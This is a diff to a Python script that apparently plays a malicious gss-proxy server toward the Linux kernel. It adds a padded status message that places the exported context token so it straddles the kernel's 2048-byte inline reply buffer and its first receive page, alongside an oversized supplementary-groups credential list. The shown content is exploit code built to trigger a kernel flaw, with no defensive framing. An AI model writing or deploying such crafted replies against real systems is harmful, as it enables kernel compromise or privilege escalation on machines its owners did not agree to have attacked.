@@ -588,9 +588,18 @@ def serve_box(conn):
 KRB5_OID = bytes.fromhex("2a864886f712010202")
 
 
-def gssx_status(major):
-    return (struct.pack(">Q", major) + opaque(KRB5_OID) + struct.pack(">Q", 0) + opaque(b"") + opaque(b"") +
+def gssx_status(major, text=b""):
+    return (struct.pack(">Q", major) + opaque(KRB5_OID) + struct.pack(">Q", 0) + opaque(text) + opaque(b"") +
             opaque(b"") + struct.pack(">I", 0))
+
+
+def straddling_status():
+    """A status whose major-status text is just long enough that the
+    exported context token behind it starts 16 bytes before the end of the
+    kernel's 2048 inline reply bytes and runs on into its first page."""
+    reply_header = 24  # xid, reply, accepted, null verifier, success
+    fixed = len(gssx_status(0)) + 4 + 4  # the context-handle bool, the token's length
+    return gssx_status(0, b"s" * (2048 - 16 - reply_header - fixed))
 
 
 PROXY_GROUPS = [100, 200] + list(range(5000, 8000))
@@ -646,7 +655,7 @@ def gssp_accept(args, boxnow):
     # bytes of the reply, over several of the kernel's receive pages.
     creds = struct.pack("<III", 1000, 100, len(PROXY_GROUPS)) + struct.pack("<%dI" % len(PROXY_GROUPS), *PROXY_GROUPS)
     log("gss-proxy accepted", actx.initiator_name)
-    return (gssx_status(0) + struct.pack(">I", 1) + ctx + struct.pack(">I", 1) + opaque(out) +
+    return (straddling_status() + struct.pack(">I", 1) + ctx + struct.pack(">I", 1) + opaque(out) +
             struct.pack(">I", 0) + struct.pack(">I", 1) + opaque(b"ulvek_creds_v1\0") +
             struct.pack(">I", len(creds)) + creds)
 
